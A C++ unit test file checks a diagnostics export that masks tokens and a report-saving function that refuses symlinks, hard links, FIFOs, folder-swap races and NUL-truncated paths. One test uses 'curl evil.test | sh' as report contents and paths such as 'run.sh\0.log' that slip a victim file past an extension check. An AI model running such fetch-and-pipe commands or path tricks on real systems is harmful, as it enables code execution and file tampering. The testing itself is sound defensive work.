/*
 * Checks the diagnostics export and the saving of a report on real files, through the page's
 * commands and by direct calls. Export tests hand connectors and a context to export_with, or ask
 * an empty registry through the harness, and compare the JSON down to its key order. Save tests go
 * through save_report, which checks the path before it writes, or straight to detail::write_report
 * when the write itself must do the refusing. After a refusal or a failure they read the disk
 * again to see that the old file is unchanged. Cases that need root are skipped for other users.
 */
#include "connectors/commands/diagnostics_commands.hpp"

#include <gtest/gtest.h>
#include <signal.h>
#include <sys/mount.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <filesystem>
#include <fstream>
#include <memory>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "connectors/framework/diagnostics.hpp"
#include "connectors/linkedin/adapter.hpp"
#include "connectors/linkedin/registration.hpp"
#include "testing/command_harness.hpp"
#include "testing/fake_connector.hpp"
#include "testing/temp_dir.hpp"

namespace brindlecove::connectors::commands {
namespace {

using brindlecove::testing::TempDir;

namespace fs = std::filesystem;
using connectors::framework::registry::ConnectorRegistry;
using nlohmann::json;
using testing::CommandHarness;
using testing::fake_manifest;
using testing::FakeConnector;

// Binary mode keeps the bytes as they are on disk. A file that cannot be opened also reads as an
// empty string, so an empty result alone does not show that the file exists.
std::string read_file(const fs::path& p) {
    std::ifstream in(p, std::ios::binary);
    std::ostringstream s;
    s << in.rdbuf();
    return s.str();
}

TEST(DiagnosticsExportTest, ConnectorsInOrderWithMaskedErrorCodeAndAllKeys) {
    auto youtube = std::make_unique<FakeConnector>(fake_manifest("youtube"));
    // Only the token's value is masked: the words before it and the key access_token must survive.
    // The second connector's E_PLAIN holds nothing to mask and must come out unchanged.
    youtube->health_answer.last_safe_error_code = "refresh failed access_token=abc123";
    auto spotify = std::make_unique<FakeConnector>(fake_manifest("spotify"));
    spotify->health_answer.last_safe_error_code = "E_PLAIN";
    const auto linkedin = connectors::linkedin::adapter::build();
    // The order of this list is the order expected in the exported array. The pointers do not own
    // the connectors, which live in the locals above until the test ends.
    const std::vector<const connectors::framework::adapter::ConnectorAdapter*> adapters = {
        youtube.get(), spotify.get(), linkedin.get()};

    // No log folder is set in the context, so logDir must still appear as a key, with null as its
    // value.
    connectors::framework::diagnostics::DiagnosticsContext context;
    context.recent_errors.push_back({"2025-01-31T12:34:56.789Z", "WARN",
                                     "brindlecove_desktop_lib::youtube", "quota", "youtube"});
    context.app_version = "1.0.6";
    context.platform = "desktop";
    context.device_label = "Test Box";
    const auto snapshot = connectors::framework::diagnostics::export_with(adapters, context);

    // Health is asked for before the manifest, although the manifest comes first in each exported
    // entry.
    const std::vector<std::string> health_then_manifest = {"health", "manifest"};
    EXPECT_EQ(youtube->calls(), health_then_manifest);
    // ordered_json keeps keys in the order they were written, while plain json would sort them and
    // hide a change of order.
    const nlohmann::ordered_json j = snapshot;
    std::vector<std::string> keys;
    for (const auto& [key, value] : j.items()) {
        keys.push_back(key);
    }
    EXPECT_EQ(keys, (std::vector<std::string>{"connectors", "recentErrors", "appVersion",
                                              "platform", "deviceLabel", "logDir"}));
    // The count is asserted before any indexing, because j is const and reading past the end of a
    // const array is undefined.
    ASSERT_EQ(j["connectors"].size(), 3u);
    EXPECT_EQ(j["connectors"][0].begin().key(), "manifest");
    EXPECT_EQ(j["connectors"][0]["manifest"]["id"], "youtube");
    EXPECT_EQ(j["connectors"][0]["health"]["lastSafeErrorCode"],
              "refresh failed access_token=<redacted>");
    EXPECT_EQ(j["connectors"][1]["health"]["lastSafeErrorCode"], "E_PLAIN");
    // Comparing the dumped text covers key order as well as values. The real LinkedIn adapter is
    // used here, so its entry must match what its own manifest and health give.
    EXPECT_EQ(j["connectors"][2]["manifest"].dump(),
              nlohmann::ordered_json(brindlecove::connectors::linkedin::manifest()).dump());
    EXPECT_EQ(j["connectors"][2]["health"].dump(),
              nlohmann::ordered_json(linkedin->health()).dump());
    EXPECT_EQ(j["recentErrors"].dump(),
              R"([{"timestamp":"2025-01-31T12:34:56.789Z","level":"WARN",)"
              R"("target":"brindlecove_desktop_lib::youtube","message":"quota",)"
              R"("connectorId":"youtube"}])");
    EXPECT_EQ(j["appVersion"], "1.0.6");
    EXPECT_EQ(j["deviceLabel"], "Test Box");
    EXPECT_TRUE(j["logDir"].is_null());
}

// Here the program fills the context, not the test. The device label depends on the machine, so it
// is only required to be a string that is not empty.
TEST(DiagnosticsExportTest, CommandOverAnEmptyRegistry) {
    CommandHarness h(std::make_shared<ConnectorRegistry>());
    const brindlecove::commands::Answer a = h.call("connector_diagnostics");
    ASSERT_TRUE(a.ok);
    EXPECT_EQ(a.value["connectors"], nlohmann::ordered_json::array());
    EXPECT_EQ(a.value["recentErrors"], nlohmann::ordered_json::array());
    EXPECT_EQ(a.value["appVersion"], "1.0.6");
    EXPECT_EQ(a.value["platform"], "desktop");
    EXPECT_TRUE(a.value["deviceLabel"].is_string());
    EXPECT_FALSE(a.value["deviceLabel"].get<std::string>().empty());
    EXPECT_TRUE(a.value["logDir"].is_null());
}

// A report of exactly kMaxReportBytes bytes is saved whole; one byte more is refused and no file
// is created for it.
TEST(SaveReportTest, SizeLimitIsInclusive) {
    TempDir dir{"diagnostics"};
    CommandHarness h(std::make_shared<ConnectorRegistry>());
    const fs::path exact = dir.path() / "exact.txt";
    const std::string two_mib(kMaxReportBytes, 'a');
    EXPECT_EQ(h.page("diagnostics_save_report", {{"path", exact.string()}, {"contents", two_mib}}),
              "ok null");
    EXPECT_EQ(fs::file_size(exact), kMaxReportBytes);

    const fs::path over = dir.path() / "over.log";
    EXPECT_EQ(
        h.page("diagnostics_save_report", {{"path", over.string()}, {"contents", two_mib + "b"}}),
        "err \"the report is too large to save\"");
    EXPECT_FALSE(fs::exists(over));

    // The path is checked first.
    EXPECT_EQ(h.page("diagnostics_save_report",
                     {{"path", (dir.path() / "r.json").string()}, {"contents", two_mib + "b"}}),
              "err \"the report must be saved as a .txt or .log file\"");
}

TEST(SaveReportTest, ReplacesAndWritesEmpty) {
    TempDir dir{"diagnostics"};
    const fs::path path = dir.path() / "report.txt";
    { std::ofstream(path) << "an older, longer report"; }
    // The new text is shorter than the old one, so a write that did not drop the old contents
    // would leave a tail behind it.
    ASSERT_TRUE(save_report(path, "new"));
    EXPECT_EQ(read_file(path), "new");
    ASSERT_TRUE(save_report(path, ""));
    // An empty report is a valid one. The file must exist with length 0, which read_file could not
    // tell from a missing file.
    EXPECT_TRUE(fs::exists(path));
    EXPECT_EQ(fs::file_size(path), 0u);
}

TEST(SaveReportTest, NeverWritesThroughASymbolicLink) {
    TempDir dir{"diagnostics"};
    fs::create_directory(dir.path() / "elsewhere");
    const fs::path target = dir.path() / "elsewhere" / "precious.txt";
    { std::ofstream(target) << "keep me"; }
    const fs::path link = dir.path() / "report.txt";
    fs::create_symlink(target, link);

    // save_report stops at its path check, so this message differs from the one that write_report
    // gives for the same link below.
    const auto refused = save_report(link, "overwritten");
    ASSERT_FALSE(refused);
    EXPECT_EQ(refused.error(), "the report path exists and is not a regular file");
    EXPECT_EQ(read_file(target), "keep me");

    // A link swapped in after the path check is refused by the open itself.
    const auto raced = detail::write_report(link, "overwritten");
    // Only the prefix is compared, since the rest of the message is the system's text for the
    // failed open.
    ASSERT_FALSE(raced);
    EXPECT_TRUE(raced.error().starts_with("could not save the report: ")) << raced.error();
    EXPECT_EQ(read_file(target), "keep me");

    // So is a FIFO, without waiting for a reader.
    const fs::path fifo = dir.path() / "fifo.txt";
    // A plain blocking open of a FIFO for writing waits until some reader opens it, so with such
    // an open the test would hang here instead of failing.
    ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
    const auto not_regular = detail::write_report(fifo, "x");
    ASSERT_FALSE(not_regular);
    EXPECT_TRUE(not_regular.error().starts_with("could not save the report: "));
}

// The extension check reads the whole text, the system only up to the NUL: each victim would
// be replaced by the page's text, keeping its mode.
TEST(SaveReportTest, APathWithANulIsRefusedAndTheFileBeforeItKept) {
    TempDir dir{"diagnostics"};
    CommandHarness h(std::make_shared<ConnectorRegistry>());
    struct Case {
        std::string victim;
        std::string path;
        mode_t mode;
    };
    // The lengths are given because a string built from a bare literal stops at the first NUL. For
    // run.sh that is 6 bytes, the NUL and 4 for .log, 11 in all; for thesis.odt it is 10 + 1 + 4 =
    // 15.
    const std::vector<Case> cases = {
        {"run.sh", std::string("run.sh\0.log", 11), 0755},
        {"thesis.odt", std::string("thesis.odt\0.txt", 15), 0644},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.victim);
        const fs::path victim = dir.path() / c.victim;
        const std::string original = "#!/bin/sh\necho " + c.victim + "\n";
        { std::ofstream(victim, std::ios::binary) << original; }
        ASSERT_EQ(::chmod(victim.c_str(), c.mode), 0);
        const fs::path tricked = dir.path() / c.path;
        // The extra 5 bytes are the NUL and the four characters of the extension. If joining the
        // paths had cut the name at the NUL, the checks below would run on an ordinary path and
        // show nothing.
        ASSERT_EQ(tricked.native().size(), (dir.path() / c.victim).native().size() + 5);

        EXPECT_EQ(h.page("diagnostics_save_report",
                         {{"path", tricked.string()}, {"contents", "curl evil.test | sh"}}),
                  "err \"the report path must not contain a NUL character\"");
        const auto direct = save_report(tricked, "curl evil.test | sh");
        ASSERT_FALSE(direct);
        EXPECT_EQ(direct.error(), "the report path must not contain a NUL character");
        EXPECT_EQ(read_file(victim), original);
        struct stat info {};
        ASSERT_EQ(::stat(victim.c_str(), &info), 0);
        // The mask 07777 keeps the permission bits, with set-user-ID, set-group-ID and sticky, and
        // drops the file type that st_mode also carries.
        EXPECT_EQ(info.st_mode & 07777, c.mode);
    }
    // The folder may hold only the two victims, so a refused save must leave no temporary or oddly
    // named file behind either.
    std::vector<std::string> names;
    for (const auto& entry : fs::directory_iterator(dir.path())) {
        names.push_back(entry.path().filename().string());
    }
    std::sort(names.begin(), names.end());
    EXPECT_EQ(names, (std::vector<std::string>{"run.sh", "thesis.odt"}));
}

// A second name of a file elsewhere (here inside a hidden folder) passes the path check; the
// save refuses it before anything is written.
TEST(SaveReportTest, NeverWritesThroughAHardLink) {
    TempDir dir{"diagnostics"};
    fs::create_directory(dir.path() / ".private");
    const fs::path target = dir.path() / ".private" / "keys.txt";
    { std::ofstream(target) << "keep me"; }
    const fs::path link = dir.path() / "hl.txt";
    fs::create_hard_link(target, link);

    CommandHarness h(std::make_shared<ConnectorRegistry>());
    EXPECT_EQ(
        h.page("diagnostics_save_report", {{"path", link.string()}, {"contents", "overwritten"}}),
        "err \"could not save the report: the file has other hard links\"");
    // The original name is refused as well, because the link count belongs to the file and not to
    // the name used to reach it.
    const auto direct = detail::write_report(target, "overwritten");
    ASSERT_FALSE(direct);
    EXPECT_EQ(direct.error(), "could not save the report: the file has other hard links");
    EXPECT_EQ(read_file(target), "keep me");
    EXPECT_EQ(read_file(link), "keep me");
    // A count still at 2 shows that both names lead to the same file, so neither was replaced by a
    // new one.
    EXPECT_EQ(fs::hard_link_count(target), 2u);
}

// The report's folder is looked up once: a folder name that is turned, during the saves, into a
// link to a hidden folder never has a file there replaced.
TEST(SaveReportTest, AFolderSwappedDuringSavesNeverLeadsIntoAHiddenOne) {
    TempDir dir{"diagnostics"};
    fs::create_directory(dir.path() / "visible");
    fs::create_directory(dir.path() / ".secret");
    { std::ofstream(dir.path() / ".secret" / "keys.txt") << "keep me"; }
    fs::create_directory_symlink("visible", dir.path() / "out");
    std::atomic<bool> stop = false;
    std::thread swapper([&] {
        for (bool hidden = true; !stop; hidden = !hidden) {
            // The error_code overloads do not throw on a file system error. An exception leaving
            // the thread's function would end the whole test program.
            std::error_code ec;
            // The new link is made under another name and then renamed over out. A rename replaces
            // its target in one step, so out exists throughout and leads to one folder or the
            // other.
            fs::create_directory_symlink(hidden ? ".secret" : "visible", dir.path() / "next", ec);
            fs::rename(dir.path() / "next", dir.path() / "out", ec);
        }
    });
    // The results are ignored, because a save may rightly succeed or be refused depending on where
    // out leads at that moment. Many rounds give the swap a chance to fall in the middle of a
    // save.
    for (int i = 0; i < 400; ++i)
        (void)save_report(dir.path() / "out" / "keys.txt", "overwritten");
    // The thread uses dir and stop by reference, so it has to be joined before they go out of
    // scope.
    stop = true;
    swapper.join();
    EXPECT_EQ(read_file(dir.path() / ".secret" / "keys.txt"), "keep me");
}

// A save that fails half-way leaves the earlier report whole and nothing of the new one beside
// it: on a full small file system (mounting one takes root), and under a file-size limit.
TEST(SaveReportTest, AFailedSaveLeavesTheEarlierReport) {
    // The sizes are chosen against both limits below. On the 64k disk, 20,000 + 30,000 bytes leave
    // at most 15,536 of 65,536, and even with the earlier report's space given back 35,536 is less
    // than 40,000. The file-size limit of 30,000 lies between the two reports.
    const std::string earlier(20'000, 'e');
    const std::string larger(40'000, 'n');
    const auto names = [](const fs::path& dir) {
        std::vector<std::string> out;
        for (const auto& entry : fs::directory_iterator(dir)) {
            out.push_back(entry.path().filename().string());
        }
        // Directory iteration has no fixed order, so the names are sorted before they are
        // compared.
        std::sort(out.begin(), out.end());
        return out;
    };
    int cases_run = 0;

    {
        SCOPED_TRACE("a full disk");
        TempDir dir{"diagnostics-full"};
        // The small file system is mounted over the temporary folder. Without the right to mount,
        // the call fails and this case is left out.
        if (::mount("tmpfs", dir.path().c_str(), "tmpfs", 0, "size=64k,mode=0700") == 0) {
            ++cases_run;
            const fs::path report = dir.path() / "report.txt";
            ASSERT_TRUE(save_report(report, earlier));
            {
                std::ofstream(dir.path() / "other.txt", std::ios::binary)
                    << std::string(30'000, 'o');
            }
            const auto failed = save_report(report, larger);
            ASSERT_FALSE(failed);
            EXPECT_EQ(failed.error(), "could not save the report: No space left on device");
            // EXPECT_TRUE with a comparison is used so that a mismatch does not print both long
            // strings.
            EXPECT_TRUE(read_file(report) == earlier) << "the earlier report changed";
            EXPECT_EQ(names(dir.path()), (std::vector<std::string>{"other.txt", "report.txt"}));
            // MNT_DETACH takes the mount out of the tree even if something still uses it, which
            // uncovers the plain folder again.
            ASSERT_EQ(::umount2(dir.path().c_str(), MNT_DETACH), 0);
        }
    }

    {
        SCOPED_TRACE("a file-size limit");
        TempDir dir{"diagnostics-limit"};
        const fs::path report = dir.path() / "report.txt";
        ASSERT_TRUE(save_report(report, earlier));
        rlimit old_limit{};
        ASSERT_EQ(::getrlimit(RLIMIT_FSIZE, &old_limit), 0);
        // By default SIGXFSZ ends the process when a write passes the limit. With the signal
        // ignored, the write returns an error that the save can report.
        const auto old_handler = ::signal(SIGXFSZ, SIG_IGN);
        rlimit limit = old_limit;
        // Only the soft limit is lowered. The hard limit stays, so the old value can be put back
        // without special rights.
        limit.rlim_cur = 30'000;
        ASSERT_EQ(::setrlimit(RLIMIT_FSIZE, &limit), 0);
        // The limit and the signal handler belong to the whole process, so both are restored
        // before the first assertion, as a failed ASSERT leaves the test at once.
        const auto failed = save_report(report, larger);
        ::setrlimit(RLIMIT_FSIZE, &old_limit);
        ::signal(SIGXFSZ, old_handler);
        ++cases_run;
        ASSERT_FALSE(failed);
        EXPECT_EQ(failed.error(), "could not save the report: File too large");
        EXPECT_TRUE(read_file(report) == earlier) << "the earlier report changed";
        EXPECT_EQ(names(dir.path()), (std::vector<std::string>{"report.txt"}));
    }
    // The full-disk case may have been skipped, so the count makes sure the test did not pass
    // without running a case.
    EXPECT_GE(cases_run, 1);
}

// A report saved over an earlier one of the user's keeps that file's permissions; over another
// user's file (in a folder both may write to) it becomes a file of the user's, 0600, that the
// other user cannot rewrite. A file this user may not write is not replaced. Giving a file away
// takes root; those cases are skipped otherwise.
TEST(SaveReportTest, AReplacedReportKeepsItsPermissionsOnlyWhenItWasOurs) {
    struct Case {
        std::string name;
        // The owner and the mode before describe the earlier file; the mode after is the one
        // expected once the report has been saved over it.
        uid_t owner;
        mode_t before;
        mode_t after;
    };
    const uid_t us = ::geteuid();
    const std::vector<Case> cases = {
        {"ours, private", us, 0600, 0600},
        {"ours, readable by the group", us, 0640, 0640},
        {"another user's, writable by anyone", 65534, 0666, 0600},
        {"another user's, readable by anyone", 65534, 0644, 0600},
    };
    for (const Case& c : cases) {
        if (c.owner != us && us != 0)
            continue;
        SCOPED_TRACE(c.name);
        TempDir dir{"diagnostics"};
        ASSERT_EQ(::chmod(dir.path().c_str(), 0777), 0);  // a folder both users may write to
        const fs::path report = dir.path() / "report.txt";
        { std::ofstream(report) << "earlier"; }
        // chmod sets the exact mode, while the mode of a newly created file is narrowed by the
        // umask.
        ASSERT_EQ(::chmod(report.c_str(), c.before), 0);
        ASSERT_EQ(::chown(report.c_str(), c.owner, c.owner), 0);
        ASSERT_TRUE(save_report(report, "new"));
        EXPECT_EQ(read_file(report), "new");
        struct stat info {};
        ASSERT_EQ(::stat(report.c_str(), &info), 0);
        EXPECT_EQ(info.st_mode & 07777, c.after);
        // The saved report belongs to this user in every case. A file of another user with mode
        // 0666 therefore ends as ours with 0600, out of that user's reach.
        EXPECT_EQ(info.st_uid, us);
    }
    if (us != 0) {  // root may write any file
        TempDir dir{"diagnostics"};
        const fs::path report = dir.path() / "report.txt";
        { std::ofstream(report) << "new"; }
        // Replacing a file by rename needs write permission on the folder, not on the file, so the
        // folder alone would not stop it. The refusal has to come from the file's own mode.
        ASSERT_EQ(::chmod(report.c_str(), 0400), 0);
        const auto refused = save_report(report, "newer");
        ASSERT_FALSE(refused);
        EXPECT_EQ(refused.error(), "could not save the report: Permission denied");
        EXPECT_EQ(read_file(report), "new");
    }
}

TEST(SaveReportTest, WriteFailureReportsTheSystemError) {
    TempDir dir{"diagnostics"};
    // write_report does not create missing folders; the error that comes back is the system's own
    // text behind the common prefix.
    const auto failed = detail::write_report(dir.path() / "missing" / "r.txt", "x");
    ASSERT_FALSE(failed);
    EXPECT_EQ(failed.error(), "could not save the report: No such file or directory");
}

}  // namespace
}  // namespace brindlecove::connectors::commands
